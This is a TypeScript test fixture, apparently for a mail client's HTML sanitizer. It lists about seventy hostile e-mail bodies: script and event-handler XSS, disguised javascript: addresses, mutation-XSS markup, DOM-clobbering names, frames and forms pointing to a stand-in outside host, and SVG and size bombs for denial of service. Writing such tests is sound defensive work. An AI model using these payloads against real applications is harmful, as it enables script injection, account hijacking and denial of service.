// What mails try with whoever reads them. Each would set `top.ran` if one of its scripts ran, or load something from OUTSIDE.

export const OUTSIDE = 'https://outside.example';
const RUN = 'top.ran=1';
const SCRIPT = `<script>${RUN}</script>`;
const RUN_REFERENCES = [...RUN].map((sign) => `&#${sign.charCodeAt(0)};`).join('');
const RUN_PAGE = `data:text/html,${SCRIPT}`;
const HIDING_NAMES = ['body', 'documentElement', 'defaultView', 'querySelectorAll', 'addEventListener', 'getElementById', 'images'];

/** A drawing of a few lines that repeats itself a thousand million times. */
const ENDLESS = `<svg xmlns="http://www.w3.org/2000/svg"><g id="a0"><rect width="9" height="9"/></g>${Array.from(
  { length: 9 },
  (_, level) => `<g id="a${level + 1}">${`<use href="#a${level}"/>`.repeat(10)}</g>`,
).join('')}</svg>`;

export const HOSTILE_MAILS: readonly [trick: string, html: string][] = [
  ['a script', SCRIPT],
  ['a script in capitals with a slash', `<SCRIPT/x>${RUN}</SCRIPT >`],
  ['a script from outside', `<script src=${OUTSIDE}/run.js></script><script type=module src=${OUTSIDE}/run.js></script>`],
  ['a script split by a null', `<scr\0ipt>${RUN}</scr\0ipt><script\0>${RUN}</script>`],
  ['a script put together when pieces go', `<scr<script></script>ipt>${RUN}</scr<script></script>ipt>`],
  ['a script within a script', `<script><script>${RUN}</script></script>${SCRIPT}`],
  ['a script behind a comment that ends early', `<!-->${SCRIPT}--><!--->${SCRIPT}--><!-- --!>${SCRIPT}`],
  ['a script behind a comment that never ends', `<!-- a <!-- b --> ${SCRIPT} <!-- ${SCRIPT}`],
  ['a script in character data', `<![CDATA[${SCRIPT}]]><svg><![CDATA[><script>${RUN}</script>]]></svg>`],
  ['a script in instructions and declarations', `<?xml version="1.0"?><?php ${SCRIPT} ?><!ELEMENT ${SCRIPT}><%${SCRIPT}%>`],
  [
    'a script in another encoding',
    `<meta charset=utf-7>+ADw-script+AD4-${RUN}+ADw-/script+AD4-\u00bcscript\u00be${RUN}\u00bc/script\u00be`,
  ],
  ['a script written in references', `&lt;script&gt;${RUN}&lt;/script&gt;&#60;script&#62;${RUN}&#60;/script&#62;`],
  [
    'a script out of raw text',
    `<title></title>${SCRIPT}</title><textarea></textarea>${SCRIPT}<xmp></xmp>${SCRIPT}<noembed></noembed>${SCRIPT}`,
  ],
  ['a script out of noscript', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  [
    'a script in a template',
    `<template>${SCRIPT}</template><div><template shadowrootmode=open>${SCRIPT}<img src=x onerror=${RUN}></template></div>`,
  ],
  ['a script in a drawing', `<svg><script>${RUN}</script><script href="data:text/javascript,${RUN}"/></svg>`],
  [
    'a script in a formula',
    `<math><mtext><script>${RUN}</script></mtext><annotation-xml encoding="text/html">${SCRIPT}</annotation-xml></math>`,
  ],

  [
    'listeners',
    `<img src=x onerror=${RUN}><body onload=${RUN} onpageshow=${RUN}><video src=x onerror=${RUN}></video><marquee onstart=${RUN}>x</marquee>`,
  ],
  ['listeners that wait for a hand', `<a onclick=${RUN} href=#x>a</a><p onmouseover=${RUN} onpointerrawupdate=${RUN} oncopy=${RUN}>b</p>`],
  [
    'listeners that start by themselves',
    `<input autofocus onfocus=${RUN}><details open ontoggle=${RUN}>x</details><audio src=x onerror=${RUN} autoplay>`,
  ],
  [
    'listeners behind odd separators',
    `<img/src=x/onerror=${RUN}><img\fsrc=x\fonerror=${RUN}><img src=x\u00a0onerror=${RUN}><img src="x"onerror="${RUN}">`,
  ],
  ['listeners in references', `<img src=x onerror="${RUN_REFERENCES}"><img src=x &#111;nerror=${RUN}>`],
  ['listeners of a drawing', `<svg onload=${RUN}><animate onbegin=${RUN} attributeName=x dur=1s></svg>`],
  ['listeners of an animation', `<style>@keyframes x{from{left:0}}</style><p style="animation:x 1ms" onanimationstart=${RUN}>x`],
  ['a listener added by an animation', `<svg><rect width=99 height=99><set attributeName=onmouseover to="${RUN}"/></rect></svg>`],

  ['script addresses', `<a href="vbscript:${RUN}">a</a><a href=" JaVaScRiPt:${RUN}">b</a>`],
  [
    'script addresses in disguise',
    `<a href="java&#9;script:${RUN}">a</a><a href="&#1;javascript:${RUN}">b</a><a href="&#x6a;avascript&colon;${RUN}">c</a><a href="java\nscript:${RUN}">d</a>`,
  ],
  [
    'script addresses on other elements',
    `<form action="javascript:${RUN}"><button>a</button><button formaction="javascript:${RUN}">b</button><input type=image src=x formaction="javascript:${RUN}"></form>`,
  ],
  ['script addresses in a map', `<img src=x usemap=#m width=99 height=99><map name=m><area shape=default href="javascript:${RUN}"></map>`],
  [
    'script addresses in a drawing',
    `<svg><a xlink:href="javascript:${RUN}"><text y=20>a</text></a><a><animate attributeName=href values="javascript:${RUN}"/><text y=40>b</text></a></svg>`,
  ],
  ['script addresses in a formula', `<math href="javascript:${RUN}"><mi xlink:href="javascript:${RUN}">a</mi></math>`],
  ['a page in an address', `<a href="${RUN_PAGE}">a</a><a href="data:text/html;base64,${btoa(SCRIPT)}">b</a><a href="blob:x">c</a>`],
  [
    'a drawing in an address',
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>"><svg><use href="data:image/svg+xml,<svg id=x xmlns='http://www.w3.org/2000/svg'><script>${RUN}</script></svg>#x"/></svg>`,
  ],

  ['a new base', `<base href="${OUTSIDE}/"><base target=_top><ba<base>se href="${OUTSIDE}/"><a href=page>a</a><img src=picture>`],
  [
    'a jump to another page',
    `<meta http-equiv=refresh content="0;url=${OUTSIDE}/page"><meta http-equiv=refresh content="0;url=javascript:${RUN}">`,
  ],
  [
    'a jump to our own pages',
    '<meta http-equiv=refresh content="0;url=/register"><a href="/register">a</a><a href="?embed=settings">b</a>',
  ],
  [
    'cookies and policies of its own',
    `<meta http-equiv=set-cookie content="hostile=1"><meta http-equiv=Content-Security-Policy content="script-src * 'unsafe-inline'">${SCRIPT}`,
  ],
  [
    'pictures that are told where they stand',
    `<meta name=&#114;eferrer content=unsafe-url><img src=${OUTSIDE}/a><img referrerPolicy = unsafe-url src=${OUTSIDE}/b>`,
  ],
  [
    'sheets from outside',
    `<link rel=stylesheet href=${OUTSIDE}/sheet><style>@import url(${OUTSIDE}/sheet)</style><?xml-stylesheet href="${OUTSIDE}/sheet"?>`,
  ],
  [
    'things loaded ahead',
    `<link rel=preload as=script href=${OUTSIDE}/run.js><link rel=modulepreload href=${OUTSIDE}/run.js><link rel=prefetch href=${OUTSIDE}/page><link rel=manifest href=${OUTSIDE}/page><script type=speculationrules>{"prefetch":[{"urls":["${OUTSIDE}/page"]}]}</script>`,
  ],

  ['frames', `<iframe src=${OUTSIDE}/page></iframe><iframe src="${RUN_PAGE}"></iframe><iframe src="javascript:${RUN}"></iframe>`],
  ['a frame with a document of its own', `<iframe srcdoc="${SCRIPT}<a target=_parent href=${OUTSIDE}/page>a</a>"></iframe>`],
  ['a frame that was not closed', `<iframe src=${OUTSIDE}/page title="</iframe>${SCRIPT}">`],
  ['a set of frames', `<frameset onload=${RUN}><frame src=${OUTSIDE}/page><frame src="javascript:${RUN}"></frameset>`],
  [
    'objects',
    `<object data=${OUTSIDE}/page></object><object data="${RUN_PAGE}"></object><embed src=${OUTSIDE}/page><embed src="javascript:${RUN}"><applet code=x archive=${OUTSIDE}/page></applet>`,
  ],
  [
    'films and sounds',
    `<video src=${OUTSIDE}/film autoplay></video><audio src=${OUTSIDE}/film autoplay></audio><video><source onerror=${RUN} src=x></video>`,
  ],

  [
    'links that take the whole window',
    `<a target=_top href=${OUTSIDE}/page>a</a><a target=_parent href=${OUTSIDE}/page>b</a><a target=_self href=${OUTSIDE}/page>c</a><a href=${OUTSIDE}/page ping=${OUTSIDE}/ping>d</a>`,
  ],
  [
    'links in a part of their own',
    `<div><template shadowrootmode=open><a href=/register>a</a><a href="${OUTSIDE}/page">b</a></template></div>`,
  ],
  [
    'forms',
    `<form action=${OUTSIDE}/page method=post><input name=a value=b><button id=b>a</button></form><form action=/auth/sign-out method=post target=_top><button>b</button></form>`,
  ],
  ['a download', `<a download=x.html href="${RUN_PAGE}">a</a><a download href=${OUTSIDE}/page>b</a>`],

  [
    'styles that run or load',
    `<p style="width:expression(${RUN});behavior:url(${OUTSIDE}/x);-moz-binding:url(${OUTSIDE}/x);background:url('javascript:${RUN}')">x</p>`,
  ],
  [
    'a style that covers the page',
    `<a href=${OUTSIDE}/page style="position:fixed;inset:0;z-index:2147483647;width:100vw;height:100vh;background:red">x</a>`,
  ],
  [
    'a style that ends its attribute',
    `<p style='color:red;font-family:"&#34;><img src=x onerror=${RUN}>'>x</p><p style="font-family:Arial&quot; onclick=${RUN} x=&quot;">y</p>`,
  ],
  [
    'a style that ends its element',
    `<style>a{content:"</style><img src=x onerror=${RUN}>"}</style><style><!--</style><img src=x onerror=${RUN}>--></style>`,
  ],

  [
    'values that end their attribute',
    `<img src=x alt="&quot;&gt;&lt;img src=x onerror=${RUN}&gt;"><img src=x alt='"><img src=x onerror=${RUN}>'><p id='x" onclick="${RUN}'>a`,
  ],
  ['attachments with a name like markup', `<img src=${OUTSIDE}/p.png data-zunt-attachment='"&gt;<script>${RUN}</script>'>`],
  ['quotes out of order', `<img """>${SCRIPT}"><img src='x" '"'onerror=${RUN}//><a title="x' href='javascript:${RUN}"'>a</a>`],
  ['back quotes', `<img src=\`x\` onerror=${RUN}><img alt="\`><script>${RUN}</script>" src=x>`],
  ['tags in tags', `<<script>${RUN}//<</script><b <script>${RUN}</script>><img src=x <img src=x onerror=${RUN}>`],
  ['tags that never end', `<p>a<script>${RUN}`],
  ['a last tag without an end', `<p>a<img src=x onerror=${RUN} `],

  // Markup that a browser reads differently the second time.
  ['a formula that becomes text', `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=x onerror=${RUN}&gt;">`],
  [
    'a form that closes a formula',
    `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${RUN}></style></mglyph></form>`,
  ],
  ['a paragraph in a drawing', `<svg></p><style><a id="</style><img src=x onerror=${RUN}>">`],
  [
    'a table that throws its content out',
    `<table><a href="javascript:${RUN}">a<tr><td></a><select><iframe></select><img src=x onerror=${RUN}>`,
  ],

  [
    'elements named like the page',
    '<p id=toastRegion>a</p><form id=zuntDesktop><input name=openWindow></form><a id=zuntWindows href="cid:x">b</a><img name=zuntMailboxes src=x>',
  ],
  ['elements named like their document', `${HIDING_NAMES.map((name) => `<img name=${name} src=x>`).join('')}<a href=${OUTSIDE}/page>a</a>`],
  [
    'a link whose form hides its parents',
    `<a href=${OUTSIDE}/page><form><input name=closest><input name=parentNode><input name=getAttribute></form></a>`,
  ],

  ['fifty thousand elements in each other', `${'<div>'.repeat(50_000)}${SCRIPT}<img src=x onerror=${RUN}>`],
  [
    'an attribute of a million signs',
    `<p title="${'A'.repeat(1_000_000)}" onclick=${RUN}>a</p><img src=x alt="${'>'.repeat(1_000_000)}" onerror=${RUN}>`,
  ],
  ['a drawing without end', ENDLESS],
  ['a drawing without end in an address', `<img src="data:image/svg+xml,${encodeURIComponent(ENDLESS)}">`],
  ['eight thousand pictures', `<p style="width:3000px">a</p>${'<img src="cid:dot" height=40>'.repeat(8000)}`],
  ['an address of eighty thousand blanks', `<p style="background:url(${' '.repeat(80_000)}">a</p>`.repeat(4)],
  ['a thousand attributes', `<img ${'a=b '.repeat(1000)} src=x onerror=${RUN} src=y>`],
];
